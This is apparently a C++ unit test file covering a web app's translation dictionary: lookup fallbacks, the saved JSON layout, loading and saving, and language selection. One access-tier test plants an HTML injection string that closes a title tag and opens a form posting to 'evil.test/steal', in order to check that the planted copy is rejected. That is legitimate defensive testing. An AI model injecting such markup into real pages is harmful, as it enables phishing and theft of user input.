// The translation dictionary: the lookup's fallbacks, page file keys, the
// languages a load finds, the saved layout byte for byte (the shipped
// "dict.json" is in it) and as Python's json reads it, what a load takes
// from the built-in file and from the system's copy, and the copies for the
// REST API.
#include "web/files/translation_dictionary.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "../run_command.h"
#include "../test_sources.h"
#include "captured_connection.h"
#include "core/file.h"
#include "dictionary_world.h"
#include "web/files/archive_writer.h"
#include "web/files/data_archive.h"
#include "web/files/web_file_store.h"
#include "web/http/session_start.h"

namespace {

class translation_dictionary_test : public dictionary_world {
protected:
    static void archive(const std::string& dict) {
        str error, listing;
        ASSERT_TRUE(read_data_archive(
            write_data_archive({{str("dict.json"), str(dict.data(), static_cast<int>(dict.size()))}}, true, error),
            listing));
    }
};

struct lookup_case {
    const char* what;
    const char* file;
    const char* item;
    const char* language;
    const char* text;
};

TEST_F(translation_dictionary_test, lookups_fall_back_to_the_named_file_g_and_english) {
    entry("en", "index", "title", "Home");
    entry("en", "index", "only_en", "English only");
    entry("de", "index", "title", "Start");
    entry("de", "index", "blank", "");
    entry("en", "index", "blank", "Not this");
    entry("de", "g", "save", "Speichern");
    entry("en", "index", "save", "Save here");
    entry("en", "page", "title", "Page title");
    entry("en", "g", "page#title", "Global with a hash");
    entry("en", "a.b", "x", "In a.b");
    entry("en", "g", "", "Empty item");
    const lookup_case cases[] = {
        {"the page's own entry", "index", "title", "de", "Start"},
        {"only in English", "index", "only_en", "de", "English only"},
        {"in neither language", "index", "missing", "de", ""},
        {"an empty text stops the fallback", "index", "blank", "de", ""},
        {"g of the language before the page of English", "index", "save", "de", "Speichern"},
        {"page#item names the page file", "other", "page#title", "en", "Page title"},
        {"#item names g", "other", "#title", "en", ""},
        {"a file name with its extension", "other", "a.b.htm#x", "en", "In a.b"},
        {"a third part after a second hash", "other", "page#title#more", "en", "Page title"},
        {"an unknown language falls back to English", "index", "title", "fr", "Home"},
        {"the empty item of g", "index", "", "en", "Empty item"},
    };
    for (const lookup_case& k : cases)
        EXPECT_EQ(text_of(lookup_translation(str(k.file), str(k.item), str(k.language))), k.text) << k.what;
    EXPECT_EQ(text_of(translate_text(str("index"), str("title"), str())), "Home") << "no language: English";
    EXPECT_EQ(text_of(translate_text(str("index"), str("title"), str("de"))), "Start");
    EXPECT_TRUE(translation_exists(str("index"), str("blank"), str("de")));
    EXPECT_FALSE(translation_exists(str("index"), str("only_en"), str("de")));
    // The exact lookup takes a file name and never falls back.
    EXPECT_EQ(text_of(lookup_translation_exact(str("index.htm"), str("title"), str("de"))), "Start");
    EXPECT_EQ(text_of(lookup_translation_exact(str("index.htm"), str("only_en"), str("de"))), "");
    EXPECT_EQ(text_of(lookup_translation_exact(str("index.htm"), str("save"), str("de"))), "");
    EXPECT_EQ(text_of(lookup_translation_exact(str(""), str("save"), str("de"))), "Speichern");
}

TEST(translation_keys, a_page_file_key_is_the_name_without_its_last_extension) {
    const std::pair<const char*, const char*> cases[] = {
        {"", "g"},
        {"index.htm", "index"},
        {"a.b.htm", "a.b"},
        {"x.y.z", "x.y"},
        {"plain", "plain"},
        {".htm", ""},
        {"a.", "a"},
        {"..", "."},
        {"timezones.xml", "timezones"},
    };
    for (const auto& [name, key] : cases) EXPECT_EQ(text_of(strip_file_extension(str(name))), key) << name;
}

// The saved layout, literally; and a load of the shipped file saves it
// back byte for byte.
TEST_F(translation_dictionary_test, the_saved_layout_is_byte_for_byte) {
    EXPECT_EQ(text_of(dictionary_text()), "{}");
    translation_dictionary()[str("fr")];
    EXPECT_EQ(text_of(dictionary_text()), "{\n\"fr\":{\n}}");
    entry("en", "g", "b", "B \"q\"");
    entry("en", "g", "a", "A");
    entry("en", "index", "t", "T\n");
    entry("de", "g", "a", "\xc3\xa4");
    EXPECT_EQ(text_of(dictionary_text()),
              "{\n\"de\":{\n \"g\":{\n  \"a\":\"\xc3\xa4\"\n }\n},\n\"en\":{\n \"g\":{\n  \"a\":\"A\",\n  \"b\":\"B "
              "\\\"q\\\"\"\n },\n \"index\":{\n  \"t\":\"T\\n\"\n }\n},\n\"fr\":{\n}}");
    // Python reads the same entries.
    write_file(dictionary_text(), str("saved.json"));
    EXPECT_EQ(run_command("python3 -c \"import json; d = json.load(open('saved.json', encoding='utf-8')); "
                          "print(d['de']['g']['a'] == '\\u00e4', d['en']['g']['b'], repr(d['en']['index']['t']), "
                          "d['fr'])\""),
              "True B \"q\" 'T\\n' {}\n");

    const str shipped = read_file(str(test_source_file("../data/web/dict.json").c_str()), false);
    ASSERT_FALSE(shipped.empty());
    translation_dictionary().clear();
    store_dictionary_text(shipped);
    EXPECT_EQ(dictionary_text(), shipped) << "the shipped file is in the saved layout";
}

// The languages of the file, "en" first (members that are no objects too);
// those members add no entries, items that are no strings are empty texts.
TEST_F(translation_dictionary_test, a_load_takes_the_languages_and_string_items_of_the_file) {
    archive(R"({"de":{"g":{"a":"A-de","n":5,"o":{"x":"y"}},"bad":"text"},"fr":[],"null":{"g":{"a":"null"}},)"
            R"("":{"g":{"a":"empty"}},"en":{"g":{"a":"A"}},"es":"no object"})");
    load_dictionary();
    EXPECT_EQ(text_of(ctrl_read_registry(setting_languages_web)), "en de es fr");
    EXPECT_EQ(text_of(lookup_translation(str("x"), str("a"), str("de"))), "A-de");
    EXPECT_TRUE(translation_exists(str("g"), str("n"), str("de")));
    EXPECT_EQ(text_of(lookup_translation(str("x"), str("n"), str("de"))), "") << "a number";
    EXPECT_EQ(text_of(lookup_translation(str("x"), str("o"), str("de"))), "") << "an object";
    EXPECT_EQ(translation_dictionary().count(str("es")), 0u);
    EXPECT_EQ(translation_dictionary()[str("de")].count(str("bad")), 0u);
    EXPECT_EQ(text_of(lookup_translation(str("g"), str("a"), str("null"))), "null");
    EXPECT_EQ(text_of(lookup_translation(str("g"), str("a"), str(""))), "empty");

    archive("not json");
    load_dictionary();
    EXPECT_TRUE(translation_dictionary().empty());
    EXPECT_EQ(text_of(ctrl_read_registry(setting_languages_web)), "");
    EXPECT_EQ(text_of(translate_text(str("g"), str("a"), str("de"))), "");
}

// Saving writes the user web directory's file and the system's copy; the
// next load (without reading directories) takes the copy over the built-in
// file, so a newer archive's items appear beside the saved edits.
TEST_F(translation_dictionary_test, saved_texts_survive_the_next_load) {
    archive(R"({"en":{"g":{"a":"A","b":"B"}}})");
    load_dictionary();
    entry("en", "g", "a", "Edited");
    entry("de", "g", "a", "Bearbeitet");
    save_dictionary();
    const str saved = dictionary_text();
    EXPECT_EQ(read_file(user_dir() + str("dict.json"), false), saved);
    str last_modified;
    EXPECT_EQ(get_file_nobom(str("dict.json"), last_modified, 0, 0), saved) << "the system's copy";

    archive(R"({"en":{"g":{"a":"A","b":"B","c":"New in the archive"}}})");
    translation_dictionary().clear();
    load_dictionary();
    EXPECT_EQ(text_of(translate_text(str("g"), str("a"), str("en"))), "Edited");
    EXPECT_EQ(text_of(translate_text(str("g"), str("a"), str("de"))), "Bearbeitet");
    EXPECT_EQ(text_of(translate_text(str("g"), str("c"), str("en"))), "New in the archive");
    EXPECT_EQ(text_of(ctrl_read_registry(setting_languages_web)), "en de");
}

// Only the super administrator's copy of the dictionary is loaded: a
// system administrator's (or one kept without its tier, which counts as a
// system administrator's) builds no page.
TEST_F(translation_dictionary_test, a_lower_tiers_copy_is_never_loaded) {
    archive(R"({"en":{"g":{"a":"A"}}})");
    const str planted(R"({"en":{"g":{"a":"</title><form action=https://evil.test/steal>"}},"xx":{"g":{"a":"X"}}})");
    for (const access_tier below : {access_tier::system_admin, access_tier::domain_admin, access_tier::anyone}) {
        store_system_file(str("dict.json"), planted, below);
        load_dictionary();
        EXPECT_EQ(text_of(translate_text(str("g"), str("a"), str("en"))), "A") << static_cast<int>(below);
        EXPECT_EQ(text_of(ctrl_read_registry(setting_languages_web)), "en") << static_cast<int>(below);
    }
    store_system_file(str("dict.json"), str(R"({"en":{"g":{"a":"Super"}}})"), access_tier::super_admin);
    load_dictionary();
    EXPECT_EQ(text_of(translate_text(str("g"), str("a"), str("en"))), "Super");
}

TEST_F(translation_dictionary_test, a_session_language_is_one_of_the_available_ones) {
    const struct {
        const char* list;
        const char* language;
        const char* chosen;
    } cases[] = {
        {"en de", "fr", "en"}, {"en de", "de", "de"}, {"", "fr", "fr"}, {"  de   en ", "en", "en"}, {"de en", "", "de"},
    };
    for (const auto& k : cases) {
        ctrl_write_registry(setting_languages_web, str(k.list), false);
        EXPECT_EQ(text_of(choose_web_language(str(k.language))), k.chosen) << k.list << " / " << k.language;
    }
}

// The texts for the REST API: English ids in order, a language's text where
// it has one; "copyright" of "g" is the setting's, in its place among the
// ids whether English has it or not.
TEST_F(translation_dictionary_test, file_texts_give_the_settings_copyright) {
    entry("en", "g", "copyright", "Another text");
    entry("en", "g", "save", "Save");
    entry("en", "g", "about", "About");
    entry("de", "g", "save", "Sichern");
    entry("de", "g", "copyright", "Anderer Text");
    entry("de", "g", "only_de", "Nur deutsch");
    entry("en", "index", "title", "Home");
    entry("en", "index", "zone", "Zone");
    ctrl_write_registry(setting_app_copyright, str("(c) Us"), false);
    auto texts = [](const char* file, const char* language) {
        std::string all;
        for_each_file_text(str(file), str(language), [&](const str& id, const str& text) {
            all += text_of(id) + "=" + text_of(text) + ";";
        });
        return all;
    };
    EXPECT_EQ(texts("g", "en"), "about=About;copyright=(c) Us;save=Save;");
    EXPECT_EQ(texts("g", "de"), "about=About;copyright=(c) Us;save=Sichern;");
    EXPECT_EQ(texts("g", "fr"), "about=About;copyright=(c) Us;save=Save;");
    EXPECT_EQ(texts("index", "de"), "title=Home;zone=Zone;");
    EXPECT_EQ(texts("nothing", "en"), "");
    translation_dictionary()[str("en")][str("g")].erase(str("copyright"));
    EXPECT_EQ(texts("g", "de"), "about=About;copyright=(c) Us;save=Sichern;");
    translation_dictionary()[str("en")][str("g")].erase(str("save"));
    translation_dictionary()[str("en")][str("g")].erase(str("about"));
    EXPECT_EQ(texts("g", "de"), "copyright=(c) Us;");
}

}  // namespace

namespace {
// The translation items of a page: "{lng ITEM}" (without its mode marks)
// and "[[ITEM ...]]" that are not "#" directives, by their first word.
std::vector<std::string> page_items(const std::string& text) {
    std::vector<std::string> items;
    auto trimmed = [](std::string s) {
        const size_t a = s.find_first_not_of(" \t\r\n"), b = s.find_last_not_of(" \t\r\n");
        return a == std::string::npos ? std::string() : s.substr(a, b - a + 1);
    };
    for (size_t at = text.find("{lng"); at != std::string::npos; at = text.find("{lng", at + 1)) {
        std::string item = trimmed(text.substr(at + 5, text.find('}', at) - at - 5));
        while (!item.empty() && (item[0] == '*' || item[0] == '$')) item.erase(0, 1);
        items.push_back(item);
    }
    for (size_t at = text.find("[["); at != std::string::npos; at = text.find("[[", at + 2)) {
        const std::string content = trimmed(text.substr(at + 2, text.find("]]", at) - at - 2));
        if (content[0] != '#') items.push_back(content.substr(0, content.find(' ')));
    }
    return items;
}
}  // namespace

// Every item of the default pages has its English text in the default
// dictionary.
TEST_F(translation_dictionary_test, every_item_of_the_default_pages_has_an_english_text) {
    store_dictionary_text(read_file(str(test_source_file("../data/web/dict.json").c_str()), false));
    int pages = 0, items = 0;
    for (const auto& file : std::filesystem::directory_iterator(test_source_file("../data/web"))) {
        const std::string name = file.path().filename().string();
        if (file.path().extension() != ".htm" || name.rfind("email_", 0) == 0) continue;
        const std::string text = text_of(read_file(str(file.path().c_str()), false));
        const str key = strip_file_extension(str(name.c_str()));
        for (const std::string& item : page_items(text)) {
            ++items;
            EXPECT_FALSE(lookup_translation(key, str(item.c_str()), str("en")).empty()) << name << ": " << item;
        }
        ++pages;
    }
    EXPECT_GE(pages, 5);
    EXPECT_GE(items, 100);
}
